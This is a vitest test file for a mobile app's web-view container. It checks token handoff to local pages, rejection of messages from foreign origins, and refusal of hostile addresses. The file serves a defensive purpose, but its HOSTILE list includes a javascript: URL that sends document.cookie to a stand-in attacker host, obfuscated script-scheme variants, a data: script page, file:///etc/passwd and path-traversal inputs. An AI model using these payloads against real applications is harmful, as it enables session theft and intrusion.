import { describe, expect, it } from 'vitest'
import { openPage, startApp } from '@test/kit'
import { MEMORY_APP_ORIGIN } from '@/platform/memory'
import { serviceMap } from '@mock/origin'
import { partnerOrigin } from '@/config/demo'
import { settings, standInOrigin } from '@/config/settings'
import { INSECURE_ADDRESS_TEXT, maySendSecrets, REFUSED_ADDRESS_TEXT, resolveWebPage } from '@/common/js/webview'

const ROUTE = 'pages/privacyPolicy/webviewContainer'
const LOCAL = '/hybrid/html/aihelper/index.html?info={"a":1}'
const session = { userid: 'u1', token: 'tok-123', area_id: '420100' }
const post = (item: Record<string, unknown>) => ({ type: 'hxt:post', data: [item] })

async function host(src = LOCAL, storage: Record<string, unknown> = {}) {
  const run = await openPage(ROUTE, { query: { src }, appState: session, storage })
  const view = run.platform.webviews[0]
  return { run, view }
}

describe('web-page container', () => {
  it('hosts the page and hands a local page the token over the bridge after load, never in the address', async () => {
    const { view } = await host()
    expect(view.src).toBe(LOCAL)
    expect(view.url).toBe(new URL(`${MEMORY_APP_ORIGIN}/src${LOCAL}`).href)
    expect(view.posted).toEqual([])
    view.load()
    // the AI page gets its deployment words with the session, never in its files or its address
    const ai = { signWord: settings.signWord, verifyWord: settings.aiVerifyWord, qandaServer: settings.aiQandaServer, immuneAskUrl: settings.aiImmuneAskUrl }
    expect(view.posted).toEqual([{ type: 'hxt:ready' }, { type: 'hxt:session', token: 'tok-123', ai }])
    for (const v of [...Object.values(ai).slice(0, 2), 'tok-123']) expect(view.url).not.toContain(v)
  })

  it('hands another local page the token without the AI page\'s words', async () => {
    const { view } = await host('/hybrid/html/privacy/index.html')
    view.load()
    expect(view.posted).toEqual([{ type: 'hxt:ready' }, { type: 'hxt:session', token: 'tok-123' }])
  })

  it.each([
    ['opens a page of the module', { action: 'navigateTo', url: '/pages/AIConsultation/testRoom/testRoom' }, [{ kind: 'navigateTo', url: '/pages/AIConsultation/testRoom/testRoom' }]],
    ['replaces itself by the question form', { action: 'redirectTo', url: '/pages/AIConsultation/aiwz/aiwzms' }, [{ kind: 'redirectTo', url: '/pages/AIConsultation/aiwz/aiwzms' }]],
    ['opens no page outside the module', { action: 'navigateTo', url: '/pages/mine/mine' }, []],
    ['opens no outside address', { action: 'navigateTo', url: 'https://evil.example.org/pages/AIConsultation/x' }, []],
  ])('%s', async (_n, item, nav) => {
    const { run, view } = await host()
    view.send(post(item))
    await run.settle()
    expect(run.navigation.map((n) => ({ kind: n.kind, url: n.url }))).toEqual(nav)
  })

  it('carries out the AI page\'s read-aloud through the speech member and answers it by its id', async () => {
    const { run, view } = await host()
    view.load()
    view.send({ type: 'hxt:speech', op: 'synthesize', id: 'r1', text: '你好' })
    await run.settle()
    const answer = view.posted.find((m) => (m as { type?: string }).type === 'speech:r1') as { ok?: boolean; audio?: ArrayBuffer }
    expect(answer?.ok).toBe(true)
    expect(answer?.audio?.byteLength).toBeGreaterThan(44)
  })

  it('gives a remote help page no token', async () => {
    const { view } = await host('https://help.example.org/a.html')
    view.load()
    expect(view.posted).toEqual([{ type: 'hxt:ready' }])
  })

  it.each([
    ['showLoading passes the message as options', { action: 'showLoading', title: '加载中', mask: true }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.dialogs.at(-1)).toMatchObject({ kind: 'loading', title: '加载中', mask: true })
    }],
    ['hideLoading hides it', { action: 'hideLoading' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.dialogs.at(-1)).toEqual({ kind: 'hideLoading' })
    }],
    ['restartApp ends the session', { action: 'restartApp' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.started.ctx.store.main.appState.token).toBeUndefined()
      expect(r.route()).toBe('pages/login/login')
    }],
    ['resetLogin signs out and leaves no loading indicator', { action: 'resetLogin' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.started.ctx.store.main.appState.token).toBeUndefined()
      expect(r.route()).toBe('pages/login/login')
      expect(r.platform.loadingOpen()).toBe(false)
    }],
    ['a message without action or res does nothing', { hello: 1 }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.dialogs).toEqual([])
      expect(r.navigation).toEqual([])
      expect(r.events).toEqual([])
    }],
    ['a finished authorisation emits UserSignAuth and goes back', { res: 'success', from: 'open-api/jm/integration/v1/psn/get_authofmc_url' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.events).toEqual([{ name: 'UserSignAuth', args: [{ msg: '认证成功' }] }])
      expect(r.navigation).toEqual([{ kind: 'navigateBack', delta: 1, url: undefined }])
    }],
    ['hideLoading with a signing step from a page of ours hides, and signs nothing', { action: 'hideLoading', res: 'success', from: 'open-api/jm/integration/v1/sign/get_flow_sign_url' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.dialogs.at(-1)).toEqual({ kind: 'hideLoading' })
      expect(r.events).toEqual([])
      expect(r.navigation).toEqual([])
    }],
    ['a failed step does nothing', { res: 'fail', from: 'open-api/jm/integration/v1/sign/get_flow_sign_url' }, (r: Awaited<ReturnType<typeof host>>['run']) => {
      expect(r.events).toEqual([])
      expect(r.navigation).toEqual([])
    }],
  ])('%s', async (_n, item, check) => {
    const { run, view } = await host()
    view.send(post(item))
    await run.settle()
    check(run)
  })

  it('resetLogin while the page shows a loading indicator leaves none behind', async () => {
    const { run, view } = await host()
    view.send(post({ action: 'showLoading', title: '加载中' }))
    expect(run.platform.loadingOpen()).toBe(true)
    view.send(post({ action: 'resetLogin' }))
    await run.settle()
    expect(run.platform.loadingOpen()).toBe(false)
    expect(run.route()).toBe('pages/login/login')
  })

  it('removeStorage removes the signed-in user\'s AI conversation key and no other key', async () => {
    const kept = {
      'AIcurSessionId:u2': 's-other',
      'AIcurSessionId:': 's-none',
      'web::ai_draft': 'x',
      $loginInfo: { account: 'a' },
      locale: 'zh-Hans',
    }
    const { run, view } = await host(LOCAL, { 'AIcurSessionId:u1': 's-1', ...kept })
    for (const key of ['AIcurSessionId:u1', ...Object.keys(kept), 'AIcurSessionId:u1x', 42]) {
      view.send(post({ action: 'removeStorage', key }))
    }
    expect(run.storage.get('AIcurSessionId:u1')).toBe('')
    for (const [key, value] of Object.entries(kept)) expect(run.storage.get(key)).toEqual(value)
  })

  it.each([
    ['a remote help page', 'https://help.example.org/a.html', undefined],
    ['another origin than the hosted page', LOCAL, 'https://evil.example.org'],
    ['a service host posing for a local page', LOCAL, new URL(serviceMap().base).origin],
  ])('ignores every action from %s', async (_n, src, origin) => {
    const { run, view } = await host(src, { 'AIcurSessionId:u1': 's-1' })
    for (const item of [
      { action: 'resetLogin' },
      { action: 'restartApp' },
      { action: 'showLoading', title: 'x' },
      { action: 'removeStorage', key: 'AIcurSessionId:u1' },
      { res: 'success', from: 'open-api/jm/integration/v1/sign/get_flow_sign_url' },
    ]) view.send(post(item), origin)
    await run.settle()
    expect(run.dialogs).toEqual([])
    expect(run.events).toEqual([])
    expect(run.navigation).toEqual([])
    expect(run.platform.opened).toEqual([])
    expect(run.started.ctx.store.main.appState.token).toBe('tok-123')
    expect(run.storage.get('AIcurSessionId:u1')).toBe('s-1')
  })

  it('takes a finished signing step from the signing partner\'s page alone', async () => {
    const partner = `${partnerOrigin(standInOrigin(), 'sign')}/sim/partner-sign/sign.html?flow=sf-1`
    const signed = { res: 'success', from: 'open-api/jm/integration/v1/sign/get_flow_sign_url' }
    const { run, view } = await host(partner)
    view.send(post({ ...signed, from: 'open-api/jm/integration/v1/psn/get_authofmc_url', res: 'fail' }))
    view.send(post({ ...signed, from: 'other' }))
    await run.settle()
    expect(run.events).toEqual([])
    view.send(post(signed))
    await run.settle()
    expect(run.events).toEqual([{ name: 'get_info_by_signflowid', args: [{ msg: '签署成功', src: partner }] }])
    expect(run.navigation).toEqual([{ kind: 'navigateBack', delta: 1, url: undefined }])
  })

  it('signs nothing for the result page of our web root, whose address carries the same words', async () => {
    const { run, view } = await host(`${serviceMap().hxtn}/signResult.html?res=success&from=open-api/jm/integration/v1/sign/get_flow_sign_url`)
    view.send(post({ res: 'success', from: 'open-api/jm/integration/v1/sign/get_flow_sign_url' }))
    await run.settle()
    expect(run.events).toEqual([])
  })

  it('accepts the same message from a page under a host of the service map', async () => {
    const src = `${serviceMap().hxtn}/h5/sign/done.html`
    const { run, view } = await host(src)
    view.send(post({ res: 'success', from: 'open-api/jm/integration/v1/psn/get_authofmc_url' }))
    await run.settle()
    expect(run.events.map((e) => e.name)).toEqual(['UserSignAuth'])
  })

  it.each([[null], ['text'], [[{ action: 'hideLoading' }]], [{ type: 'saveImage', data: [{ action: 'hideLoading' }] }]])(
    'ignores a message of another shape: %j',
    async (data) => {
      const { run, view } = await host()
      view.send(data)
      await run.settle()
      expect(run.dialogs).toEqual([])
    },
  )

  it('passes the back button to the page and still goes back; leaving closes the view', async () => {
    const { run, view } = await host()
    view.load()
    await run.started.nav.navigateBack({ delta: 1 })
    expect(view.posted.at(-1)).toEqual({ type: 'hxt:backPress' })
    await run.started.nav.reLaunch('/pages/login/login')
    expect(view.closed).toBe(true)
  })
})

// Addresses a link could hand the container; none of them may run as the app or pass for one of its pages.
const HOSTILE: [string, string][] = [
  ['a script address', 'javascript:fetch("https://evil.example/?t="+document.cookie)'],
  ['a script address in mixed case', 'JaVaScRiPt:alert(1)'],
  ['a script address behind a blank', ' javascript:alert(1)'],
  ['a script address behind a tab', '\tjavascript:alert(1)'],
  ['a script address with a newline in its scheme', 'java\nscript:alert(1)'],
  ['a data page', 'data:text/html,<script>alert(1)</script>'],
  ['a blob address', 'blob:http://app.test/1f0c'],
  ['a file', 'file:///etc/passwd'],
  ['a scheme-relative address', '//evil.example/a.html'],
  ['a backslash path', '/\\evil.example/a.html'],
  ['a relative path', 'evil.html'],
  ['an app path outside the web pages', '/index.html'],
  ['a web page path climbing out', '/hybrid/html/../../index.html'],
  ['a web page path climbing out, encoded', '/hybrid/html/%2e%2e/%2e%2e/index.html'],
  ['a web page path climbing out by backslash', '/hybrid/html/..\\..\\index.html'],
  ['an address with a user part', 'https://app.test@evil.example/a.html'],
  ['a blank address', ''],
]

describe('which addresses the container shows', () => {
  it.each(HOSTILE)('refuses %s', (_n, src) => {
    startApp({ appState: session })
    expect(resolveWebPage(src, true)).toEqual({ url: '', refused: REFUSED_ADDRESS_TEXT })
  })

  it.each([
    ['an app page', LOCAL, true, new URL(`${MEMORY_APP_ORIGIN}/src${LOCAL}`).href],
    ['a remote https page, scheme in capitals', 'HTTPS://Help.Example.org/a.html?x=1', false, 'https://help.example.org/a.html?x=1'],
    ['a remote http page in the demo edition', 'http://help.example.org/a.html', true, 'http://help.example.org/a.html'],
  ])('shows %s', (_n, src, demo, url) => {
    startApp({ appState: session })
    expect(resolveWebPage(src, demo)).toEqual({ url })
  })

  it('refuses a remote http page outside the demo edition', () => {
    startApp({ appState: session })
    expect(resolveWebPage('http://help.example.org/a.html', false)).toEqual({ url: '', refused: INSECURE_ADDRESS_TEXT })
  })

  it.each(HOSTILE.slice(0, 10))('the page says so and loads nothing for %s', async (_n, src) => {
    const { run, view } = await host(src)
    expect(view).toBeUndefined()
    expect(run.$('[data-test=refused]')?.textContent).toBe(REFUSED_ADDRESS_TEXT)
    expect(run.started.ctx.store.main.appState.token).toBe('tok-123')
  })

  it('the platform itself will not open a refused address', () => {
    const { platform: p } = startApp({ appState: session })
    expect(() => p.webview.open({ src: 'javascript:alert(1)', el: document.createElement('div'), onMessage: () => undefined })).toThrow()
    expect(p.webviews).toEqual([])
  })
})

describe('maySendSecrets', () => {
  it.each([
    ['the app\'s own page', '/hybrid/html/face/index.html', true, true],
    ['the web root of the map', `${serviceMap().hxtn}/h5/card_bag/pages/a.html`, true, true],
    ['the web root over http outside the demo', `${serviceMap().hxtn}/h5/card_bag/pages/a.html`, false, false],
    // a stored upload stands on the web root's host and the app's origin, outside the page folders
    ['an upload on the web root\'s host', `${new URL(serviceMap().hxtn).origin}/sim/svc/base/upload/base/1-a.html`, true, false],
    ['an upload on the app\'s origin', `${MEMORY_APP_ORIGIN}/sim/svc/base/upload/base/1-a.html`, true, false],
    ['a way out of the page folder', `${serviceMap().hxtn}/h5/../svc/base/upload/base/1-a.html`, true, false],
    ['another service host of the map', 'http://cdjy.example.org/x.html', true, false],
    ['a remote page', 'https://help.example.org/a.html', true, false],
    ['not an address', 'javascript:alert(1)', true, false],
  ])('%s', (_n, src, demo, want) => {
    startApp({ appState: session, server: { ...serviceMap(), cdjy: 'http://cdjy.example.org' } })
    expect(maySendSecrets(src, demo)).toBe(want)
  })
})
